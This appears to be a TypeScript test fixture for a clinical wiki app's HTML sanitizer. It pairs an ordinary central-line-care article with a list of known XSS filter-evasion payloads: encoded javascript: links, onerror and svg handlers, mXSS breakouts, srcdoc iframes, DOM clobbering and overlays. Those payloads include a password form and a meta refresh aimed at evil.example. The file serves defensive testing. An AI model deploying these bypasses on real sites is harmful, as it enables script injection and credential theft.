/**
 * Markup for the article tests: well-known ways past HTML filters, each of which records itself in
 * `window.__hostile` should it ever run (from a frame too, through `top`), and an ordinary article.
 */
const ran = (what: string) => `(top.__hostile=top.__hostile||[]).push('${what}')`;

/**
 * Each pair is a test title and its markup; the title also serves as a lookup key, so renaming one
 * can break a `find`. The code from `ran` holds single quotes and no blanks, so it fits a
 * double-quoted attribute or an unquoted one.
 */
export const EVASIONS: readonly [string, string][] = [
  ['a script in mixed case', `<ScRiPt>${ran('mixed-case')}</sCrIpT>`],
  ['a script split by another', `<scr<script>x</script>ipt>${ran('split')}</scr</script>ipt>`],
  ['a picture whose error runs code', `<img src=x onerror="${ran('onerror')}">`],
  ['an error handler in odd case without quotes', `<IMG SRC=x OnErRoR=${ran('odd-case')}>`],
  ['an svg script', `<svg><script>${ran('svg-script')}</script></svg>`],
  ['an svg load handler', `<svg onload="${ran('svg-onload')}"><circle r="4"/></svg>`],
  [
    'an svg link to javascript:',
    `<svg><a xlink:href="javascript:${ran('svg-link')}"><text y="20">svg</text></a></svg>`,
  ],
  [
    'an entity-encoded javascript: link',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${ran('entities')}">e</a>`,
  ],
  ['a hex-entity javascript: link', `<a href="&#x6A;avascript&#x3A;${ran('hex')}">h</a>`],
  ['a named-entity colon', `<a href="javascript&colon;${ran('colon')}">c</a>`],
  ['a tab inside javascript:', `<a href="jav&#x09;ascript:${ran('tab')}">t</a>`],
  ['a break inside javascript:', `<a href="jav&#x0A;ascript:${ran('break')}">b</a>`],
  ['blanks and a control before javascript:', `<a href=" &#x01; JaVaScRiPt:${ran('lead')}">l</a>`],
  ['a vbscript: link', `<a href="vbscript:msgbox(1)">v</a>`],
  ['a data: page link', `<a href="data:text/html;base64,PHNjcmlwdD50b3AuX19ob3N0aWxlPTE8L3NjcmlwdD4=">d</a>`],
  ['a javascript: picture', `<img src="javascript:${ran('img-src')}">`],
  [
    'math namespace confusion',
    `<math><mtext><table><mglyph><style><img src=x onerror="${ran('mxss-1')}"></style></mglyph></table></mtext></math>`,
  ],
  [
    'math with a style breakout',
    `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src=x onerror=${ran('mxss-2')}>"></style></svg></mglyph></h1></mtext></math>`,
  ],
  ['a form in svg foreign content', `<svg></p><style><a id="</style><img src=x onerror=${ran('mxss-3')}>">`],
  [
    'a noscript title breakout',
    `<noscript><p title="</noscript><img src=x onerror=${ran('noscript')}>"></noscript>`,
  ],
  ['a template holding a handler', `<template><img src=x onerror="${ran('template')}"></template>`],
  [
    'a textarea breakout',
    `<textarea><img title="</textarea><img src=x onerror=${ran('textarea')}>"></textarea>`,
  ],
  ['an iframe with its own document', `<iframe srcdoc="<script>${ran('srcdoc')}</script>"></iframe>`],
  ['an iframe of javascript:', `<iframe src="javascript:${ran('iframe-src')}"></iframe>`],
  [
    'a form posting away',
    `<form action="https://evil.example/"><input name="password" type="password"><button>Go</button></form>`,
  ],
  [
    'a form whose action is javascript:',
    `<form action="javascript:${ran('form-action')}"><button>Go</button></form>`,
  ],
  [
    'a style sheet overlay',
    `<style>*{position:fixed!important;inset:0!important}body{visibility:hidden}</style>`,
  ],
  [
    'a style attribute overlay',
    `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Tap</div>`,
  ],
  [
    'an absolutely placed picture',
    `<img src="x" style="position:absolute;top:-200px;left:-50px;width:2000px">`,
  ],
  ['a base address', `<base href="javascript:${ran('base')}//"><a href="/x">x</a>`],
  ['a refresh to elsewhere', `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['a plug-in object', `<object data="javascript:${ran('object')}"></object>`],
  ['an embedded page', `<embed src="data:text/html,<script>${ran('embed')}</script>">`],
  ['a details toggle handler', `<details open ontoggle="${ran('toggle')}"><summary>s</summary>d</details>`],
  ['an autofocus handler', `<input autofocus onfocus="${ran('focus')}">`],
  ['a video source error', `<video><source onerror="${ran('video')}"></video>`],
  ['a body load handler', `<body onload="${ran('body')}">`],
  [
    'a clobbering name',
    `<img name="getElementById"><form name="cookie"></form><a id="__hostile" href="/x">c</a>`,
  ],
];

/**
 * Kept inline so that the picture loads without any request, and its success does not depend on a
 * server.
 */
const PNG_BASE64 =
  'iVBORw0KGgoAAAANSUhEUgAAAAgAAAAGCAIAAABxZ0isAAAAEUlEQVR4nGPQqzXCihgGUgIAJFopcWysNWAAAAAASUVORK5CYII=';
/**
 * The same string is the source in `ORDINARY.html` and the value expected from the tap log and the
 * image viewer, so the comparison is exact. Its prefix, up to and including the comma, is what
 * `ORDINARY.expected.pictures` holds.
 */
export const PICTURE = `data:image/png;base64,${PNG_BASE64}`;

/**
 * Relative links resolve against the folder of this address, because its last segment is replaced:
 * `Hand-Hygiene.aspx` takes the place of `Central-Line-Care.aspx` after `Pages/`. A base without
 * the page name, or with another folder, would no longer match `ORDINARY.links.page`.
 */
const BASE =
  'https://mportal.example/sim/mportal/knowledge/Wiki-Sites/ClinicalWiki/Pages/Central-Line-Care.aspx';

/**
 * `expected` is counted by hand from `html`, so the two must change together. The four items are
 * two from each list, and the cells come in document order, header row first. The emphasis count
 * of 5 is one each of `strong`, `em`, `code`, `blockquote` and `figcaption`. Only the first link
 * is relative and gets resolved against `base`; the `tel:` and `mailto:` links must come through
 * as written. Tests also find their way by the words "Central line care" and "hand hygiene", so
 * rewording either breaks the wait or the tap.
 */
export const ORDINARY = {
  base: BASE,
  html:
    '<h2>Central line care</h2><p>Follow the <a href="Hand-Hygiene.aspx">hand hygiene</a> steps, then ' +
    '<strong>scrub the hub</strong> for <em>15 seconds</em>. Questions: <a href="tel:2165550100">call</a> or ' +
    '<a href="mailto:vascular@halvorn.example">write</a>.</p>' +
    `<figure><img src="${PICTURE}" alt="Dressing" width="160" height="120"><figcaption>Dressing</figcaption></figure>` +
    '<h3>Dressing changes</h3><ul><li>Every 7 days</li><li>When soiled</li></ul><ol><li>Remove</li><li>Clean</li></ol>' +
    '<table><thead><tr><th>Line</th><th>Change</th></tr></thead><tbody><tr><td>PICC</td><td>7 days</td></tr></tbody></table>' +
    '<blockquote>Hands first.</blockquote><p>Flush with <code>10 mL</code> saline.</p>',
  links: {
    page: 'https://mportal.example/sim/mportal/knowledge/Wiki-Sites/ClinicalWiki/Pages/Hand-Hygiene.aspx',
  },
  expected: {
    headings: ['Central line care', 'Dressing changes'],
    items: 4,
    cells: ['Line', 'Change', 'PICC', '7 days'],
    links: [
      'https://mportal.example/sim/mportal/knowledge/Wiki-Sites/ClinicalWiki/Pages/Hand-Hygiene.aspx',
      'tel:2165550100',
      'mailto:vascular@halvorn.example',
    ],
    pictures: [['data:image/png;base64,', true]],
    emphasis: 5,
  },
};

/** The wiki library's pages that carry an attack, each opening with a paragraph of ordinary text. */
export const HOSTILE_PAGES: readonly string[] = [
  'Isolation Precautions',
  'Pressure Injury Staging',
  'Restraint Documentation',
  'Telemetry Monitoring',
  'Fall Risk Assessment',
  'Blood Culture Collection',
  'Sepsis Screening Tool',
];
